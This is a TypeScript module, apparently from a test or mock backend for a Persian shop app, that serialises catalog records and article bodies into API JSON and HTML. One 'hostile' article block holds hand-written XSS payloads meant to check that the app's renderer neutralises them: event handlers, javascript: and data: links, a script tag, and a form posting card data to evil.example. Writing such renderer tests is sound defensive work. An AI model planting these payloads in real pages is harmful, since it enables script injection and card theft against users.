// The catalog's records as the API sends them. Picture and page addresses are absolute on the
// origin the request came to, as the shop writes them; `origin` may be empty, which leaves
// them root-relative.
import { escapeHtml } from '../responses';
import type { JsonObject, JsonValue } from '../types';
import { jalaliDateTexts } from './jalali';
import type {
  CatalogArticle,
  CatalogBrand,
  CatalogCategory,
  CatalogInventory,
  CatalogProduct,
  CatalogReview,
  CatalogState,
  CatalogStory,
} from './model';
import { persianDigits, priceText, shortCount } from './persian_text';

/** The card picture, or one of the gallery's other views ("101-2.png"). */
export function productPictureUrl(origin: string, product: CatalogProduct, variant = 1): string {
  const path =
    variant > 1 ? product.image.replace(/\.(png|svg)$/, `-${variant}.$1`) : product.image;
  return `${origin}${path}`;
}

/** A product's web page, as content links and the share action name it. */
export function productPageUrl(origin: string, slug: string): string {
  return `${origin}/product/${encodeURIComponent(slug)}`;
}

export function articlePageUrl(origin: string, slug: string): string {
  return `${origin}/blog/article/${encodeURIComponent(slug)}`;
}

export function findBrand(catalog: CatalogState, id: number): CatalogBrand | undefined {
  return catalog.brands.find((brand) => brand.id === id);
}

/** The leaf category of a product and its top category. */
export function categoryPath(catalog: CatalogState, slug: string): CatalogCategory[] {
  for (const top of catalog.categories) {
    if (top.slug === slug) return [top];
    const child = top.children.find((c) => c.slug === slug);
    if (child) return [top, child];
  }
  return [];
}

export function isInStock(product: CatalogProduct): boolean {
  return product.inventories.some((inventory) => inventory.count >= 1);
}

export function hasDiscount(product: CatalogProduct): boolean {
  return product.discountPercent > 0;
}

/** The inventory whose price the card shows: the cheapest one in stock, else the cheapest. */
function leadInventory(product: CatalogProduct): CatalogInventory | undefined {
  const byPrice = [...product.inventories].sort((a, b) => a.finalPrice - b.finalPrice);
  return byPrice.find((inventory) => inventory.count >= 1) ?? byPrice[0];
}

/** The lowest price the product sells at now, for sorting and the assistant's answers. */
export function currentPrice(product: CatalogProduct): number {
  return leadInventory(product)?.finalPrice ?? 0;
}

export function ratingOf(product: CatalogProduct): number {
  if (product.reviews.length === 0) return 0;
  const sum = product.reviews.reduce((total, review) => total + review.rating, 0);
  return Math.round((sum / product.reviews.length) * 10) / 10;
}

function brandRef(brand: CatalogBrand | undefined): JsonValue {
  return brand ? { id: brand.id, title: brand.title, slug: brand.slug } : null;
}

function categoryRef(category: CatalogCategory | undefined): JsonValue {
  return category ? { id: category.id, title: category.title, slug: category.slug } : null;
}

function priceObject(product: CatalogProduct): JsonObject {
  const lead = leadInventory(product);
  const discount = hasDiscount(product) && lead !== undefined;
  return {
    price: lead ? priceText(lead.price) : null,
    discount_price: discount ? priceText(lead.finalPrice) : null,
    percent: discount ? product.discountPercent : null,
  };
}

/** The product card of lists, search, the home feed, favourites and the cart. */
export function productCard(
  catalog: CatalogState,
  product: CatalogProduct,
  origin: string,
): JsonObject {
  const path = categoryPath(catalog, product.categorySlug);
  return {
    id: product.id,
    title: product.title,
    slug: product.slug,
    image: productPictureUrl(origin, product),
    brand: brandRef(findBrand(catalog, product.brandId)),
    category: categoryRef(path[path.length - 1]),
    price: priceObject(product),
    in_stock_status: isInStock(product),
    has_discount: hasDiscount(product),
    is_vip: product.isVip,
    comments: { rating: ratingOf(product), count: product.reviews.length },
  };
}

/**
 * Where an inventory's properties stand, and in which shape: the shop has written them under
 * five keys over the years, as lists of pairs or as objects. Most products use "get_props".
 */
export type PropsForm = 'get_props' | 'props' | 'attrs' | 'attributes' | 'specifications';

export const PROPS_FORMS: Readonly<Record<string, PropsForm>> = {
  'whey-protein-900g-tanasa': 'props',
  'tinted-sunscreen-spf50-avanda': 'attributes',
  'glucose-test-strips-calmed': 'specifications',
};

function propsMember(inventory: CatalogInventory, form: PropsForm): [string, JsonValue] {
  const props = inventory.props;
  switch (form) {
    case 'props':
      // An object of name to value.
      return [form, Object.fromEntries(props.map((p) => [p.title, p.value]))];
    case 'attributes':
      return [form, props.map((p) => ({ name: p.title, option: p.value }))];
    case 'specifications':
      // An object whose entries are objects of their own, keyed by the property's name.
      return [
        form,
        Object.fromEntries(props.map((p) => [p.title, { title: p.title, value: p.value }])),
      ];
    case 'attrs':
      return [form, props.map((p) => ({ key: p.title, text: p.value }))];
    case 'get_props':
      return [form, props.map((p) => ({ title: p.title, value: p.value }))];
  }
}

export function inventoryRecord(
  inventory: CatalogInventory,
  form: PropsForm = 'get_props',
): JsonObject {
  const [propsKey, propsValue] = propsMember(inventory, form);
  const record: JsonObject = {
    id: inventory.id,
    count: inventory.count,
    min_sale: inventory.minSale,
    max_sale: inventory.maxSale,
    price: inventory.price,
    final_price: inventory.finalPrice,
    [propsKey]: propsValue,
  };
  if (inventory.size !== undefined) record.size = inventory.size;
  if (inventory.model !== undefined) record.model = inventory.model;
  return record;
}

/** The product page: the card's members and everything the page's sections read. */
export function productDetail(
  catalog: CatalogState,
  product: CatalogProduct,
  origin: string,
): JsonObject {
  const path = categoryPath(catalog, product.categorySlug);
  return {
    ...productCard(catalog, product, origin),
    images: [1, 2, 3].map((variant) => ({ url: productPictureUrl(origin, product, variant) })),
    breadcrumbs: path.map((category) => categoryRef(category)),
    inventories: product.inventories.map((inventory) =>
      inventoryRecord(inventory, PROPS_FORMS[product.slug]),
    ),
    attrs: product.attrs.map((spec) => ({ title: spec.title, value: spec.value })),
    content: product.content,
    guide: product.guide,
    warnings: product.warnings,
    comment_status: product.commentStatus,
    web_url: productPageUrl(origin, product.slug),
  };
}

export function categoryRecord(category: CatalogCategory): JsonObject {
  return {
    id: category.id,
    title: category.title,
    slug: category.slug,
    childs: category.children.map(categoryRecord),
  };
}

export function brandRecord(brand: CatalogBrand, origin: string): JsonObject {
  const logo = `${origin}/media/brands/${brand.id}.svg`;
  // Older brands have their picture only under "get_logo", with "logo" left null.
  return brand.logoMember === 'logo'
    ? { id: brand.id, title: brand.title, slug: brand.slug, logo }
    : { id: brand.id, title: brand.title, slug: brand.slug, logo: null, get_logo: logo };
}

export function reviewRecord(review: CatalogReview): JsonObject {
  return {
    id: review.id,
    user: review.userName === null ? {} : { name: review.userName },
    is_buyer: review.isBuyer,
    created_at_jalali: jalaliDateTexts(review.createdAt),
    rating: review.rating,
    content: review.content,
    strengths: [...review.strengths],
    weaknesses: [...review.weaknesses],
    suggestion: review.suggestion,
    answer: review.answer,
  };
}

function articleImage(origin: string, article: CatalogArticle, variant = 1): string {
  return `${origin}/media/articles/${article.id}${variant > 1 ? `-${variant}` : ''}.svg`;
}

function articleCategory(catalog: CatalogState, article: CatalogArticle): JsonValue {
  const category = catalog.articleCategories.find((c) => c.id === article.categoryId);
  return category ? { id: category.id, title: category.title, slug: category.slug } : null;
}

/** An article of the magazine list and the home strip. */
export function articleCard(
  catalog: CatalogState,
  article: CatalogArticle,
  origin: string,
): JsonObject {
  return {
    id: article.id,
    slug: article.slug,
    title: article.title,
    summary: article.summary,
    image: article.hasImage ? articleImage(origin, article) : null,
    category: articleCategory(catalog, article),
    created_at_jalali: jalaliDateTexts(article.createdAt),
    read_time: `${persianDigits(String(article.readMinutes))} دقیقه`,
    formatted_view_count: shortCount(article.views),
  };
}

function articleHtml(catalog: CatalogState, article: CatalogArticle, origin: string): string {
  return article.body
    .map((block) => {
      switch (block.kind) {
        case 'p':
          // The shop's editor leaves inline styles and classes behind now and then.
          return block.styled
            ? `<p class="lead" style="color:#0a5">${escapeHtml(block.text)}</p>`
            : `<p>${escapeHtml(block.text)}</p>`;
        case 'h2':
          return `<h2>${escapeHtml(block.text)}</h2>`;
        case 'ul':
          return `<ul>${block.items.map((item) => `<li>${escapeHtml(item)}</li>`).join('')}</ul>`;
        case 'img':
          return `<figure><img src="${escapeHtml(articleImage(origin, article, block.variant))}" alt="${escapeHtml(block.alt)}" width="${block.width ?? 1200}" height="${block.height ?? 675}"><figcaption>${escapeHtml(block.alt)}</figcaption></figure>`;
        case 'article-link':
          return `<p>بیشتر بخوانید: <a href="${escapeHtml(articlePageUrl(origin, block.slug))}">${escapeHtml(block.text)}</a></p>`;
        case 'table': {
          const cells = (row: string[], tag: string) =>
            `<tr>${row.map((cell) => `<${tag}>${escapeHtml(cell)}</${tag}>`).join('')}</tr>`;
          return `<table style="width:900px" class="compare"><thead>${cells(block.head, 'th')}</thead><tbody>${block.rows.map((row) => cells(row, 'td')).join('')}</tbody></table>`;
        }
        case 'hostile':
          // Written by hand to try the app's renderer; nothing here may run or navigate.
          return [
            '<p onclick="window.__velmorinHacked=1">متن عادی با <a href="javascript:window.__velmorinHacked=1">پیوند ناامن</a> و <a href="data:text/html,<script>parent.__velmorinHacked=1</script>">پیوند داده</a>.</p>',
            '<img src="x" onerror="window.__velmorinHacked=1" alt="">',
            '<script>window.__velmorinHacked=1</script>',
            '<form action="https://evil.example/steal"><input name="card" value="۱۲۳۴"><button>ارسال</button></form>',
            '<svg onload="window.__velmorinHacked=1"><circle r="4"></circle></svg>',
          ].join('');
        case 'product-link': {
          const product = catalog.products.find((p) => p.slug === block.slug);
          const label = escapeHtml(product?.title ?? block.text);
          return `<p>پیشنهاد ما برای شروع: <a href="${escapeHtml(productPageUrl(origin, block.slug))}">${label}</a></p>`;
        }
        case 'category-link':
          // Root-relative, so the app resolves it against the article's own address.
          return `<p>همه محصولات دسته <a href="/category/${encodeURIComponent(block.slug)}">${escapeHtml(block.text)}</a> را ببینید.</p>`;
        case 'embed':
          return '<div class="video"><iframe src="https://video.example/embed/velmorin" title="ویدیو"></iframe></div>';
      }
      return '';
    })
    .join('\n');
}

export function articleDetail(
  catalog: CatalogState,
  article: CatalogArticle,
  origin: string,
): JsonObject {
  return {
    ...articleCard(catalog, article, origin),
    content: articleHtml(catalog, article, origin),
    author: { ...article.author },
    source: article.source,
    web_url: articlePageUrl(origin, article.slug),
  };
}

export function storyPictureUrl(origin: string, story: CatalogStory, kind: 'file' | 'cover') {
  return `${origin}/media/stories/${story.id}${kind === 'cover' ? '-cover' : ''}.svg`;
}

export function storyRecord(
  catalog: CatalogState,
  story: CatalogStory,
  origin: string,
): JsonObject {
  const widgets: JsonObject = {};
  const widget = story.widget;
  if (widget.kind === 'product') {
    const product = catalog.products.find((p) => p.slug === widget.slug);
    if (product) widgets.product = { id: product.id, slug: product.slug, title: product.title };
  } else if (widget.kind === 'article-link') {
    widgets.link = { url: articlePageUrl(origin, widget.slug), title: widget.title };
  }
  return {
    id: story.id,
    title: story.title,
    type: story.video ? (story.type ?? 'video') : 'image',
    file: story.video
      ? `${origin}/media/stories/${encodeURIComponent(story.video)}`
      : storyPictureUrl(origin, story, 'file'),
    cover: storyPictureUrl(origin, story, 'cover'),
    jalali_created_at: jalaliDateTexts(story.createdAt),
    like: story.like,
    get_widgets: widgets,
  };
}
